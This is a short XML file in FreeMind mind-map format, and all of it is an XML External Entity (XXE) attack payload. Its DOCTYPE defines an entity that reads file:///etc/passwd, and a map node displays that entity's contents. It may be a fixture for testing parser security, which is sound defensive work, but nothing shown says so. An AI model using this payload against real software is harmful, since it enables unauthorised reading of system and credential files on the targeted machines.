<?xml version="1.0"?>
<!DOCTYPE map [ <!ENTITY secret SYSTEM "file:///etc/passwd"> ]>
<map version="1.0.1"><node TEXT="&secret;"/></map>
